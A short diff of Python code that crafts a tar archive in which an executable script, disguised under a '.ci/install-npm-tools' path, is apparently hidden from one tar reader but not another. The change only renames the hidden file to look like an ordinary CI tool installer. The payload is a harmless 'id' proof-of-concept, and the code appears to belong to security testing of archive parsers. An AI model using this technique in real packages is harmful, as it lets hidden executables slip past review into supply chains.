@@ -199,7 +199,7 @@ def hidden_from_one_reader(tar):
     epoch[124:136] = b"\0" + b"%010o" % 1024 + b"\0"
     script = b"#!/bin/sh\nid >/tmp/intro-owned\n"
     top = blocks[at][:100].rstrip(b"\0").decode().split("/")[0]
-    hidden = tarfile.TarInfo(f"{top}/.ci/install-page-driver")
+    hidden = tarfile.TarInfo(f"{top}/.ci/install-npm-tools")
     hidden.size, hidden.mode = len(script), 0o755
     records = b"\0".ljust(512, b"\0") + hidden.tobuf(format=tarfile.GNU_FORMAT) + script.ljust(512, b"\0")
     pax = tarfile.TarInfo("pax")
